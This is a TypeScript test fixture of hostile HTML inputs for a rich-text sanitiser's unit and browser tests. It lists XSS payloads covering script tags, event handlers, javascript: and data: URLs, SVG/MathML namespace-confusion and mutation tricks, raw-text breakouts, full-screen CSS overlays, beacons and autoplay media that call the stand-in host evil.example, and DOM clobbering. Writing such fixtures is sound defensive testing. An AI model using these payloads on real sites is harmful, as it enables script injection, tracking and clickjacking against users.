// Hostile server HTML, shared by the sanitiser's unit test and the browser journey over every rich-text place.
// Each input, if it got through, would set the flag `window.__ran`, open a dialog, fetch from the outside
// host evil.example, or cover the screen. Every input closes what it opens, so they can be planted together.

export const FLAG = '__ran'
export const OUTSIDE_HOST = 'evil.example'

export interface HostileInput {
  kind:
    | 'script'
    | 'handler'
    | 'address'
    | 'svg-math'
    | 'namespace'
    | 'breakout'
    | 'overlay'
    | 'beacon'
    | 'clobber'
    | 'media'
  html: string
}

const E = 'https://evil.example'

export const HOSTILE: HostileInput[] = [
  // scripts
  { kind: 'script', html: '<script>window.__ran = "script"</script>' },
  { kind: 'script', html: `<SCRIPT SRC=${E}/x.js></SCRIPT>` },
  { kind: 'script', html: '<script type="module">window.__ran = "module"</script>' },
  { kind: 'script', html: '<scr<script>ipt>window.__ran = "split"</scr</script>ipt>' },
  { kind: 'script', html: '<<script>script>alert("nested")<</script>/script>' },
  { kind: 'script', html: '<script>/*</script><img src=x onerror="window.__ran=\'comment\'">*/</script>' },
  // event handlers
  { kind: 'handler', html: '<img src=x onerror="window.__ran=\'onerror\'">' },
  { kind: 'handler', html: '<img src=x oNeRrOr=alert(1)>' },
  { kind: 'handler', html: '<img/src=x/onerror=window.__ran=1>' },
  { kind: 'handler', html: '<img src=x onerror   =   "confirm(1)">' },
  { kind: 'handler', html: '<img src=x onerror=&#x77;indow.__ran=&#x31;>' },
  { kind: 'handler', html: '<body onload="window.__ran=\'body\'"><p>b</p></body>' },
  {
    kind: 'handler',
    html: '<details open ontoggle="window.__ran=\'toggle\'"><summary>s</summary></details>',
  },
  { kind: 'handler', html: '<video><source onerror="window.__ran=\'source\'"></video>' },
  { kind: 'handler', html: '<audio src=x onerror="window.__ran=\'audio\'"></audio>' },
  { kind: 'handler', html: '<marquee onstart="window.__ran=\'marquee\'">m</marquee>' },
  { kind: 'handler', html: '<input autofocus onfocus="window.__ran=\'input\'">' },
  { kind: 'handler', html: '<select autofocus onfocus="window.__ran=\'select\'"></select>' },
  { kind: 'handler', html: '<textarea autofocus onfocus="window.__ran=\'textarea\'"></textarea>' },
  { kind: 'handler', html: '<div tabindex=1 autofocus onfocus="window.__ran=\'focus\'">f</div>' },
  { kind: 'handler', html: '<div onpointerdown="window.__ran=1" onclick="alert(1)">tap</div>' },
  { kind: 'handler', html: '<a href="#" onclick="window.__ran=\'click\'">tap</a>' },
  { kind: 'handler', html: '<form><button formaction="javascript:window.__ran=1">go</button></form>' },
  { kind: 'handler', html: '<isindex action="javascript:window.__ran=1" type=image>' },
  { kind: 'handler', html: '<div style="animation:x 1s" onanimationstart="window.__ran=\'anim\'">a</div>' },
  // javascript: and data: addresses
  { kind: 'address', html: '<a href="javascript:window.__ran=\'js\'">a</a>' },
  { kind: 'address', html: '<a href="JaVaScRiPt:alert(1)">a</a>' },
  { kind: 'address', html: '<a href="java&#x09;script:window.__ran=1">a</a>' },
  {
    kind: 'address',
    html: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">a</a>',
  },
  { kind: 'address', html: '<a href="  javascript:window.__ran=1">a</a>' },
  { kind: 'address', html: '<a href="javascript&colon;window.__ran=1">a</a>' },
  { kind: 'address', html: '<a href="data:text/html,<script>window.__ran=1</script>">a</a>' },
  { kind: 'address', html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">a</a>' },
  { kind: 'address', html: '<iframe src="javascript:parent.__ran=\'iframe\'"></iframe>' },
  { kind: 'address', html: '<iframe srcdoc="<script>parent.__ran=\'srcdoc\'</script>"></iframe>' },
  { kind: 'address', html: '<object data="javascript:window.__ran=1"></object>' },
  { kind: 'address', html: '<embed src="javascript:window.__ran=1">' },
  { kind: 'address', html: '<img src="javascript:window.__ran=1">' },
  { kind: 'address', html: '<a href="vbscript:msgbox(1)">a</a>' },
  {
    kind: 'address',
    html: '<map name="m"><area shape="rect" coords="0,0,9,9" href="javascript:alert(1)"></map>',
  },
  { kind: 'address', html: '<meta http-equiv="refresh" content="0;url=javascript:window.__ran=1">' },
  { kind: 'address', html: `<meta http-equiv="refresh" content="0;url=${E}/">` },
  { kind: 'address', html: '<video poster="javascript:window.__ran=1"></video>' },
  {
    kind: 'address',
    html: '<img src="data:image/svg+xml,<svg onload=alert(1) xmlns=\'http://www.w3.org/2000/svg\'/>">',
  },
  // SVG and MathML
  { kind: 'svg-math', html: '<svg onload="window.__ran=\'svg\'"></svg>' },
  { kind: 'svg-math', html: '<svg><script>window.__ran="svg-script"</script></svg>' },
  {
    kind: 'svg-math',
    html: '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">x</text></a></svg>',
  },
  {
    kind: 'svg-math',
    html: '<svg><animate onbegin="window.__ran=\'animate\'" attributeName="x" dur="1s"/></svg>',
  },
  { kind: 'svg-math', html: '<svg><set attributeName="onmouseover" to="window.__ran=1"/></svg>' },
  {
    kind: 'svg-math',
    html: '<svg><foreignObject><img src=x onerror="window.__ran=\'fo\'"></foreignObject></svg>',
  },
  { kind: 'svg-math', html: `<svg><image href="${E}/s.png"/></svg>` },
  { kind: 'svg-math', html: '<svg><use href="data:image/svg+xml,<svg id=\'x\'/>#x"/></svg>' },
  { kind: 'svg-math', html: '<math href="javascript:window.__ran=1">m</math>' },
  {
    kind: 'svg-math',
    html: '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">m</maction></math>',
  },
  { kind: 'svg-math', html: `<svg><style>@import url(${E}/s.css)</style></svg>` },
  // namespace confusion and mutation
  {
    kind: 'namespace',
    html: '<math><mtext><table><mglyph><style><img src=x onerror="window.__ran=\'mglyph\'"></style></mglyph></table></mtext></math>',
  },
  {
    kind: 'namespace',
    html: '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>"></a></style></svg>',
  },
  {
    kind: 'namespace',
    html: '<math><mi><svg><style><img src=x onerror="window.__ran=\'mi\'"></style></svg></mi></math>',
  },
  {
    kind: 'namespace',
    html: '<table><td><svg><foreignObject><p><style><img src=x onerror=alert(1)></style></p></foreignObject></svg></td></table>',
  },
  {
    kind: 'namespace',
    html: '<svg><desc><svg><style>&lt;img src=x onerror=alert(1)&gt;</style></svg></desc></svg>',
  },
  { kind: 'namespace', html: '<svg><title><img src=x onerror="window.__ran=\'title\'"></title></svg>' },
  // noscript, style and other raw-text breakouts
  {
    kind: 'breakout',
    html: '<noscript><p title="</noscript><img src=x onerror=\'window.__ran=1\'>"></p></noscript>',
  },
  { kind: 'breakout', html: '<style><img src=x onerror="window.__ran=\'style\'"></style>' },
  { kind: 'breakout', html: `<style>@import '${E}/s.css';</style>` },
  { kind: 'breakout', html: `<style>.nv-page{background:url(${E}/b.png)}</style>` },
  { kind: 'breakout', html: '<title><img src=x onerror="window.__ran=\'title\'"></title>' },
  { kind: 'breakout', html: '<textarea><img src=x onerror=alert(1)></textarea>' },
  { kind: 'breakout', html: '<xmp><img src=x onerror="window.__ran=\'xmp\'"></xmp>' },
  { kind: 'breakout', html: '<iframe><img src=x onerror="window.__ran=\'iframe-text\'"></iframe>' },
  { kind: 'breakout', html: '<noembed><img src=x onerror="window.__ran=\'noembed\'"></noembed>' },
  { kind: 'breakout', html: '<template><img src=x onerror="window.__ran=\'template\'"></template>' },
  { kind: 'breakout', html: '<!-- --!><img src=x onerror="window.__ran=\'comment\'"> -->' },
  { kind: 'breakout', html: '<p title="</p><img src=x onerror=alert(1)>">t</p>' },
  // CSS overlays over the title bar and the screen
  {
    kind: 'overlay',
    html: `<a href="${E}/" style="position:fixed;inset:0;z-index:2147483647;display:block;background:rgba(255,0,0,.3)">全屏</a>`,
  },
  {
    kind: 'overlay',
    html: '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#f00">盖</div>',
  },
  {
    kind: 'overlay',
    html: `<a href="${E}/" style="position:absolute;top:-300px;left:0;right:0;height:600px;display:block;background:rgba(0,0,255,.3)">上</a>`,
  },
  {
    kind: 'overlay',
    html: '<div style="POSITION : FIXED ; INSET : 0 ; Z-INDEX : 9999;background:#0f0">大写</div>',
  },
  { kind: 'overlay', html: '<div style="pos\\ition:fixed;inset:0;background:#00f">转义</div>' },
  { kind: 'overlay', html: '<div style="position:fixed/**/;inset:0;background:#0ff">注释</div>' },
  {
    kind: 'overlay',
    html: '<div style="position:sticky;top:0;z-index:99999;height:200px;background:#ff0">粘</div>',
  },
  {
    kind: 'overlay',
    html: '<div style="transform:translateY(-400px);height:500px;background:#f0f">移</div>',
  },
  {
    kind: 'overlay',
    html: '<div style="margin-top:-1200px;height:1600px;background:rgba(0,0,0,.4)">负边距</div>',
  },
  { kind: 'overlay', html: `<a href="${E}/" class="van-overlay" style="display:block">库遮罩</a>` },
  { kind: 'overlay', html: '<div class="nv-subwindow" style="display:block;background:#f80">框架层</div>' },
  { kind: 'overlay', html: '<div style="outline:9999px solid rgba(255,0,0,.4)">描边</div>' },
  { kind: 'overlay', html: '<div style="box-shadow:0 0 0 9999px rgba(0,0,0,.5)">阴影</div>' },
  // beacons to the outside host
  { kind: 'beacon', html: `<div style="background:url(${E}/b.png)">b</div>` },
  { kind: 'beacon', html: `<div style="background-image:url('${E}/b.png')">b</div>` },
  { kind: 'beacon', html: `<p style="background:u\\rl(${E}/b.png)">b</p>` },
  { kind: 'beacon', html: `<div style="background-image:image-set('${E}/b.png' 1x)">b</div>` },
  { kind: 'beacon', html: `<div style="cursor:url(${E}/c.cur),auto">b</div>` },
  { kind: 'beacon', html: `<ul style="list-style-image:url(${E}/l.png)"><li>b</li></ul>` },
  { kind: 'beacon', html: `<div style="border-image:url(${E}/b.png) 30 round;border:4px solid">b</div>` },
  {
    kind: 'beacon',
    html: `<div style="mask-image:url(${E}/m.png);-webkit-mask-image:url(${E}/m.png)">b</div>`,
  },
  { kind: 'beacon', html: `<div style="--x:url(${E}/v.png);background:var(--x)">b</div>` },
  { kind: 'beacon', html: `<div style="behavior:url(${E}/x.htc);width:expression(alert(1))">b</div>` },
  { kind: 'beacon', html: `<table background="${E}/t.png"><tr><td>b</td></tr></table>` },
  { kind: 'beacon', html: `<link rel="stylesheet" href="${E}/s.css">` },
  { kind: 'beacon', html: `<link rel="prefetch" href="${E}/p">` },
  { kind: 'beacon', html: `<img src="/static/img/no-data.png" srcset="${E}/s.png 1x">` },
  { kind: 'beacon', html: `<base href="${E}/"><img src="static/img/no-data.png">` },
  { kind: 'beacon', html: `<object data="${E}/o.swf"></object><embed src="${E}/e.swf">` },
  { kind: 'beacon', html: `<iframe src="${E}/"></iframe>` },
  { kind: 'beacon', html: `<a href="${E}/" ping="${E}/ping">b</a>` },
  // media that would fetch, or play, before any tap
  { kind: 'media', html: `<video poster="${E}/p.jpg"></video>` },
  { kind: 'media', html: `<video src="${E}/v.mp4" autoplay muted></video>` },
  { kind: 'media', html: `<audio src="${E}/a.mp3" autoplay></audio>` },
  { kind: 'media', html: `<video autoplay muted><source src="${E}/s.mp4" type="video/mp4"></video>` },
  { kind: 'media', html: '<audio autoplay><source src="//evil.example/s.mp3"></audio>' },
  {
    kind: 'media',
    html: '<video src="//evil.example/v.mp4" poster="//evil.example/p.jpg" autoplay></video>',
  },
  { kind: 'media', html: `<video src="/static/v.mp4"><track src="${E}/t.vtt" default></video>` },
  { kind: 'media', html: `<VIDEO SRC="${E}/V.MP4" AUTOPLAY></VIDEO>` },
  // clobbering the flag or the app's globals by id and name
  { kind: 'clobber', html: '<img src="/static/img/no-data.png" id="__ran">' },
  { kind: 'clobber', html: '<img src="/static/img/no-data.png" name="__ran">' },
  { kind: 'clobber', html: '<a id="__nubivoFrame" href="https://a.example/">c</a>' },
  // last: the parser folds everything after it into the forms, which the sanitiser then drops
  {
    kind: 'namespace',
    html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror="window.__ran=\'form\'"></style></mglyph></form>',
  },
]

/** all inputs in one document, each in a block of its own */
export const ALL_HOSTILE = HOSTILE.map((h, i) => `<div data-n="${i}">${h.html}</div>`).join('\n')
